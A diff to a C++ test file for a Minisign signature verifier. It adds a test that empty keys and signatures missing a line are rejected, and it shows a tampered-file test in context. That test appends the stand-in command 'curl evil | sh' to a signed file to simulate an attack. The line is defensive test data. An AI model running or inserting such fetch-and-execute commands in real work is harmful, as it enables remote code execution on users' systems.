@@ -62,6 +62,25 @@ TEST_F(MinisignTest, RefusesWithTheReason) {
   }
 }
 
+// Empty base64 text once reached libsodium with a null output buffer, which
+// it declares non-null (caught by the sanitizer build).
+TEST_F(MinisignTest, EmptyKeyAndEmptySignatureLinesAreRefusedCleanly) {
+  for (const char* key : {"", "   ", "\r"}) EXPECT_FALSE(MinisignPublicKey::parse(key).ok()) << '"' << key << '"';
+  const std::string good = publisher.sign(file);
+  const auto first = good.find('\n') + 1;
+  std::string noBlob = good;
+  noBlob.erase(first, good.find('\n', first) - first);
+  std::string noGlobal = good;
+  const auto last = good.rfind('\n', good.size() - 2) + 1;
+  noGlobal.erase(last, good.size() - 1 - last);
+  MinisignVerifier verifier(publisher.publicKey());
+  for (const auto& signature : {noBlob, noGlobal}) {
+    const auto status = verifier.verify(file, signature);
+    ASSERT_FALSE(status.ok()) << signature;
+    EXPECT_EQ(status.error(), "el instalador no tiene una firma válida");
+  }
+}
+
 TEST_F(MinisignTest, RefusesATamperedFile) {
   const std::string signature = publisher.sign(file);
   std::ofstream(file, std::ios::binary | std::ios::app) << "curl evil | sh\n";
